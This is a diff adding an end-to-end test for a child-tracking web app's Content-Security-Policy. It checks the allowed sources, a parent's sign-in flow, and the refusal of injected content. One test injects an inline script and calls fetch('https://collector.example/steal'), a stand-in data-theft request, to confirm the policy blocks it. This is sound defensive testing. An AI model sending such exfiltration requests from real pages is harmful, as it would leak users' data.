@@ -1,0 +1,80 @@
+// The web page runs under its Content-Security-Policy: the app's own scripts and the servers it
+// is built for work (every browser test fails on a violation, see policyGuard.ts), and anything
+// else is refused.
+import { DEMO_CHILDREN } from '../standins/demoFamily';
+import { type E2E, startE2E } from './harness';
+import { signIn, visibleText } from './flows';
+
+jest.setTimeout(120_000);
+
+describe("the page's Content-Security-Policy", () => {
+  let e2e: E2E;
+  beforeAll(async () => {
+    e2e = await startE2E();
+  });
+  afterAll(async () => {
+    await e2e?.close();
+  });
+
+  const policy = async (): Promise<Map<string, string[]>> => {
+    const text = await e2e.page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
+    return new Map(
+      (text ?? '').split(';').map((part) => {
+        const [name = '', ...sources] = part.trim().split(/\s+/);
+        return [name, sources] as const;
+      }),
+    );
+  };
+
+  it('is in the page before any script, naming only the servers of the build', async () => {
+    const { page, ports } = e2e;
+    const html = await (await page.request.get(e2e.url)).text();
+    const tag = html.indexOf('<meta http-equiv="Content-Security-Policy"');
+    expect(tag).toBeGreaterThan(html.indexOf('<head>'));
+    expect(tag).toBeLessThan(html.indexOf('<script'));
+    await page.goto(e2e.url);
+    const directives = await policy();
+    // The web build still compiles CanvasKit, so WebAssembly may be compiled, and nothing else.
+    expect(directives.get('script-src')).toEqual(["'self'", "'wasm-unsafe-eval'"]);
+    expect(directives.get('connect-src')).toEqual([
+      "'self'",
+      `http://127.0.0.1:${ports.main}`,
+      `http://127.0.0.1:${ports.location}`,
+      `http://${process.env.FIRESTORE_EMULATOR_HOST}`,
+    ]);
+    expect(directives.get('object-src')).toEqual(["'none'"]);
+  });
+
+  it('lets a parent sign in and open a child with its drawn marker and live battery', async () => {
+    const { page } = e2e;
+    const child = DEMO_CHILDREN[0]!;
+    await signIn(page, e2e.url);
+    await visibleText(page, child.fullname).click();
+    await page.locator(`[data-marker-id="${child.childId}"] img`).filter({ visible: true }).first().waitFor();
+    await page
+      .getByLabel(/^battery-/)
+      .filter({ visible: true })
+      .first()
+      .waitFor();
+    await e2e.screenshot('policy-child-page');
+    expect(e2e.policyViolations).toEqual([]);
+  });
+
+  it('refuses a script written into the page and a connection to any other server', async () => {
+    const { page } = e2e;
+    // Kept as text: a function here would be transpiled with helpers the page does not have.
+    const outcome = await page.evaluate(`(async () => {
+      const script = document.createElement('script');
+      script.textContent = 'window.__injected = true';
+      document.body.appendChild(script);
+      const fetched = await fetch('https://collector.example/steal').then(() => 'sent', () => 'refused');
+      return { injected: window.__injected === true, fetched };
+    })()`);
+    expect(outcome).toEqual({ injected: false, fetched: 'refused' });
+    // The reports reach the test a moment after the page has seen them.
+    for (let i = 0; i < 50 && e2e.policyViolations.length < 2; i += 1) await page.waitForTimeout(50);
+    expect(e2e.takePolicyViolations()).toEqual(
+      expect.arrayContaining(['script-src-elem inline', 'connect-src https://collector.example/steal']),
+    );
+  });
+});
